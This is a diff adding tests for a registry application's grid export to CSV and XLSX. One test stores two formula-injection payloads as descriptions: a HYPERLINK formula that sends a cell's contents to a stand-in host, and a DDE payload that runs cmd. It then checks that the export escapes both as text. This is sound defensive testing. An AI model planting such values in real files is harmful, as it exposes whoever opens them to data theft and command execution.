@@ -1,7 +1,9 @@
 // The grids of the registry's windows exported as the user reaches it: the list under a filter and
-// a sort, with a hidden and a moved column, to CSV and XLSX; the export's actions on every grid of
-// the list, detail, change-log and lookup windows.
+// a sort, with a hidden and a moved column, to CSV and XLSX; a description typed as a formula; the
+// detail window's banded grids as readers we did not write see them; the export's actions on
+// every grid of the list, detail, change-log and lookup windows.
 #include "export_checks.h"
+#include "fixture_detalhe.h"
 #include "fixture_lista.h"
 #include "data/memory_table.h"
 #include "data/sql_dataset.h"
@@ -15,6 +17,8 @@
 #include "ui/speed_button.h"
 #include <QAction>
 #include <QHeaderView>
+#include <QJsonArray>
+#include <QJsonObject>
 #include <QTableView>
 #include <QTemporaryDir>
 #include <QTest>
@@ -140,6 +144,95 @@ private slots:
         }
         // 2024-12-31 is the spreadsheet's day 45657: the earliest stamp, as a date.
         QVERIFY(sheet.contains("<v>45657</v>"));
+        QVERIFY(s.errors.isEmpty());
+    }
+
+    // A description a plant's login typed as a formula stays text in the list's CSV: Python's
+    // csv module reads it behind an apostrophe, and nothing in the file starts like a formula.
+    void aFormulaTypedStaysText()
+    {
+        ListaDestinos s;
+        const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://x.example/?d=\"&B3,\"Mercado Interno\")");
+        const QString command = QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0");
+        data::Query q(s.session.connection(), "SELECT ID_DESTINO_ABATE FROM kalvo_pec.destino_abate WHERE TIPO_DESTINO = 'D' "
+                                              "AND ATIVO = 1 ORDER BY ID_DESTINO_ABATE");
+        q.open();
+        QList<double> ids;
+        for (q.first(); !q.eof() && ids.size() < 2; q.next()) ids << q.field(0).asFloat();
+        QCOMPARE(ids.size(), 2);
+        s.session.exec("UPDATE kalvo_pec.destino_abate SET DESCRICAO = :p1 WHERE ID_DESTINO_ABATE = :p2", {hyperlink, ids.at(0)});
+        s.session.exec("UPDATE kalvo_pec.destino_abate SET DESCRICAO = :p1 WHERE ID_DESTINO_ABATE = :p2", {command, ids.at(1)});
+        s.posicionaEm(ids.at(0));
+
+        ui::DataGrid& grid = *s.lista.DBGrid1;
+        QCOMPARE(grid.model()->headerData(1, Qt::Horizontal).toString(), QStringLiteral("Descrição"));
+        QTemporaryDir dir;
+        const QString csv = dir.filePath("destinos.csv");
+        QVERIFY(ui::GridExport::of(&grid)->exportTo(csv, ui::ExportFormat::Csv));
+        const QJsonObject expected{{"separator", ";"},
+                                   {"decimal", ","},
+                                   {"includes", QJsonArray{QJsonArray{1, u'\'' + hyperlink}, QJsonArray{1, u'\'' + command}}}};
+        const QString says = readerSays(QStringLiteral(KALVO_READERS_DIR "/check_csv.py"), csv, expected);
+        QVERIFY2(says.isEmpty(), qPrintable(says));
+        QVERIFY(s.errors.isEmpty());
+    }
+
+    // The detail window's banded grids as readers we did not write see them. openpyxl: the Chile
+    // classification on a sheet named after its tab, its three bands merged over their columns
+    // above the columns' captions, both rows frozen, its weights as numbers under "#,##0.00".
+    // Python's csv module: the permitted origins with each column under its band.
+    void theBandedGridsAsSpreadsheetsReadThem()
+    {
+        DetalheScreens s;
+        const double origem = s.firstOfKind(QStringLiteral("P"));
+        s.session.exec("DELETE FROM kalvo_pec.destino_abate_class_carcaca WHERE id_destino_abate = :p1", {origem});
+        s.session.exec("INSERT INTO kalvo_pec.destino_abate_class_carcaca (ID_DESTINO_ABATE_CLASS_CARCACA, ID_DESTINO_ABATE, "
+                       "ID_IDADE, SEXO, PESO_INICIAL, PESO_FINAL, CLASSIFICACAO_PESO, CLASSIFICACAO_IDADE_SEXO) "
+                       "VALUES (9100, :p1, 3, 'F', 1180.5, 2220.25, 'C', 'V')",
+                       {origem});
+        QTemporaryDir dir;
+        const QString xlsx = dir.filePath("chile.xlsx");
+        bool written = false;
+        QVERIFY(s.openExisting(origem, [&] {
+            s.detail.PageControl1->setCurrentWidget(s.detail.TabSheet1);
+            s.detail.PageControl2->setCurrentWidget(s.detail.tabChile);
+            written = ui::GridExport::of(s.detail.grdClassificacaoChileDBBandedTableView1)->exportTo(xlsx, ui::ExportFormat::Xlsx);
+        }));
+        QVERIFY(written);
+        const auto cell = [](const char* type, const QJsonValue& value, const char* format = nullptr) {
+            QJsonObject c{{"type", type}, {"value", value}};
+            if (format) c.insert("format", format);
+            return c;
+        };
+        const QJsonObject cells{
+            {"A1", cell("s", "Classificação por Idade e Sexo")}, {"E1", cell("s", "Classificação por Peso")},
+            {"H1", cell("s", "Classificação por Qualidade")},    {"D2", cell("s", "Classificação")},
+            {"E2", cell("s", "Inicial")},                        {"G2", cell("s", "Classificação")},
+            {"C3", cell("s", "Fêmea")},                          {"E3", cell("n", 1180.5, "#,##0.00")},
+            {"F3", cell("n", 2220.25, "#,##0.00")},
+        };
+        const QJsonObject chile{{"sheet", "Classificação Chile"},
+                                {"freeze", "A3"},
+                                {"merged", QJsonArray{"A1:D1", "E1:G1", "H1:J1"}},
+                                {"rows", 3},
+                                {"cells", cells}};
+        const QString chileSays = readerSays(QStringLiteral(KALVO_READERS_DIR "/check_xlsx.py"), xlsx, chile);
+        QVERIFY2(chileSays.isEmpty(), qPrintable(chileSays));
+
+        const QString csv = dir.filePath("habilitacoes.csv");
+        written = false;
+        QVERIFY(s.openExisting(s.destinationWithOrigins(), [&] {
+            s.detail.PageControl1->setCurrentWidget(s.detail.tbProcedencia);
+            written = ui::GridExport::of(s.detail.cxProcedenciaDBBandedTableView1)->exportTo(csv, ui::ExportFormat::Csv);
+        }));
+        QVERIFY(written);
+        const QJsonObject origens{
+            {"separator", ";"},
+            {"decimal", ","},
+            {"header", QJsonArray{"Habilitação – Sigla", "Habilitação – Descrição", "Permitir", "Classificação Chile – Exige",
+                                  "Classificação Chile – Classificações Permitidas"}}};
+        const QString origensSays = readerSays(QStringLiteral(KALVO_READERS_DIR "/check_csv.py"), csv, origens);
+        QVERIFY2(origensSays.isEmpty(), qPrintable(origensSays));
         QVERIFY(s.errors.isEmpty());
     }
 
